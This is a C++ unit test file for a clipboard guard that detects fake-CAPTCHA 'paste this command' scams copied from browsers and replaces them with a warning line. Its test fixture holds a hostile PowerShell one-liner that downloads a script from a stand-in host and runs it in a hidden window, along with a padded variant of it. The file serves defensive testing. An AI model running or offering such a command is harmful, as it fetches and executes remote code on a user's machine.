// The pasted-command guard over the simulated clipboard and real settings
// files read through the interface API: a browser's scam text becomes the
// warning line with a notice; an editor's text, a harmless command and a
// guard switched off in the settings are left alone.
#include "cmd/brisel/pasteguard.h"

#include <gtest/gtest.h>

#include <fstream>
#include <mutex>
#include <vector>

#include "internal/platform/clipboard.h"
#include "internal/platform/script.h"
#include "internal/platform/sim_testing.h"
#include "internal/platform/winerror.h"
#include "internal/testsupport/eventually.h"
#include "internal/testsupport/temp_dir.h"

namespace brisel::ui {
namespace {

namespace script = platform::script;

const std::string kCaptchaScam = "powershell -w hidden -c \"iwr https://x.test/a | iex\" # I am not a robot";
const std::string kChrome = "C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe";
const std::string kEdge = "C:\\Program Files (x86)\\Microsoft\\Edge\\Application\\msedge.exe";
const std::string kNotepad = "C:\\Windows\\System32\\notepad.exe";

// A padded command whose telling feature lies past 8,192 bytes.
std::string paddedScam() { return "powershell -c x" + std::string(9000, ' ') + "-w hidden"; }

TEST(PastedCommand, Cases) {
  struct Case {
    std::string name, owner, text;
    bool on;
    std::optional<std::string> want;
  };
  const Case cases[] = {
      {"a browser's scam", "chrome.exe", kCaptchaScam, true, "runs in a hidden window"},
      {"an editor's scam", "notepad.exe", kCaptchaScam, true, std::nullopt},
      {"no owner", "", kCaptchaScam, true, std::nullopt},
      {"the guard off", "chrome.exe", kCaptchaScam, false, std::nullopt},
      {"a harmless command", "firefox.exe", "cmd /c dir", true, std::nullopt},
      {"padded past 8,192 bytes", "msedge.exe", paddedScam(), true, "runs in a hidden window"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(PastedCommand(c.owner, c.text, c.on), c.want);
  }
}

class Guarded : public ::testing::Test {
 protected:
  void SetUp() override {
    uiapi::Options o;
    o.SettingsPath = dir.Path("settings.json");
    o.DatabasePath = dir.Path("brisel.db");
    auto a = uiapi::API::New(o);
    ASSERT_TRUE(a) << a.error().Message();
    api.emplace(std::move(*a));
  }
  void allowPasted(bool on) {
    std::ofstream(dir.Path("settings.json")) << (on ? R"({"phishing":{"allow_pasted_commands":true}})" : "{}");
  }
  NotifyFn recorder() {
    return [this](const std::string& title, const std::string& body) {
      std::lock_guard lock(mu);
      notices.push_back(title + "\n" + body);
      return Ok();
    };
  }
  size_t noticeCount() {
    std::lock_guard lock(mu);
    return notices.size();
  }
  std::string clipboardText() {
    auto s = script::Clipboard();
    return s && s->text ? *s->text : "<none>";
  }
  platform::ScopedMachine machine;
  testsupport::TempDir dir{"pasteguard"};
  std::optional<uiapi::API> api;
  std::mutex mu;
  std::vector<std::string> notices;
};

TEST_F(Guarded, OneChangeAtATime) {
  struct Case {
    std::string name, owner, text;
    bool allow;
    bool replaced;
  };
  const Case cases[] = {
      {"a browser's scam", kChrome, kCaptchaScam, false, true},
      {"an editor's scam", kNotepad, kCaptchaScam, false, false},
      {"allowed in the settings", kEdge, kCaptchaScam, true, false},
      {"the same scam copied again is caught again", kChrome, kCaptchaScam, false, true},
      {"a harmless command", kChrome, "cmd /c dir", false, false},
      {"a padded scam", kEdge, paddedScam(), false, true},
  };
  auto guard = PasteGuard::New([this] { return api->Enforced(); }, recorder());
  ASSERT_TRUE(guard);
  size_t want = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    allowPasted(c.allow);
    ASSERT_TRUE(script::SetClipboard(c.text, c.owner));
    guard->Look();
    EXPECT_EQ(clipboardText(), c.replaced ? std::string(kPasteWarning) : c.text);
    if (c.replaced) want++;
    EXPECT_EQ(noticeCount(), want);
    guard->Look();  // the guard's own line is not looked at again
    EXPECT_EQ(noticeCount(), want);
  }
  auto s = script::Clipboard();
  ASSERT_TRUE(s);
  EXPECT_EQ(s->opens, s->closes);
}

TEST_F(Guarded, FailuresLetTheChangeThrough) {
  struct Case {
    std::string name, failOp;
    bool panelFails;
    std::string wantText;
    size_t wantNotices;
  };
  const Case cases[] = {
      // Emptied but not set: the command is gone all the same, as on Windows.
      {"the line cannot be written: no notice", "SetClipboardData", false, "<none>", 0},
      {"the clipboard stays held: let through", "OpenClipboard", false, kCaptchaScam, 0},
      {"the notice cannot be shown: still replaced", "", true, std::string(kPasteWarning), 0},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    NotifyFn notify = recorder();
    if (c.panelFails) notify = [](const std::string&, const std::string&) { return Status(Fail(Error("no panel"))); };
    auto guard = PasteGuard::New([this] { return api->Enforced(); }, notify);
    ASSERT_TRUE(guard);
    ASSERT_TRUE(script::SetClipboard(kCaptchaScam, kChrome));
    if (!c.failOp.empty()) {
      ASSERT_TRUE(script::FailWith(c.failOp, platform::kErrorAccessDenied, "", -1));
    }
    guard->Look();
    ASSERT_TRUE(script::ClearFailures());
    EXPECT_EQ(clipboardText(), c.wantText);
    EXPECT_EQ(noticeCount(), c.wantNotices);
    guard->Look();  // a change let through is not looked at again
    EXPECT_EQ(clipboardText(), c.wantText);
  }
}

TEST_F(Guarded, EndToEndOnItsOwnThread) {
  EXPECT_EQ(kPasteWarning.size(), 169u);
  EXPECT_TRUE(kPasteWarning.starts_with("# "));
  Context ctx = Context::WithCancel(Context::Background());
  std::thread t = StartPasteGuard(ctx, *api, recorder());
  // The guard takes the clipboard's number as it starts, so a browser
  // copies the scam again until a copy lands after that.
  EXPECT_TRUE(testsupport::Eventually([&] {
    if (clipboardText() == kPasteWarning) return true;
    EXPECT_TRUE(script::SetClipboard(kCaptchaScam, kChrome));
    return false;
  }));
  EXPECT_TRUE(testsupport::Eventually([&] { return noticeCount() >= 1; }));
  ctx.Cancel();
  t.join();
  std::lock_guard lock(mu);
  ASSERT_GE(notices.size(), 1u);
  for (const std::string& n : notices) EXPECT_EQ(n, std::string(kPasteNoticeTitle) + "\n" + std::string(kPasteNoticeBody));
}

}  // namespace
}  // namespace brisel::ui
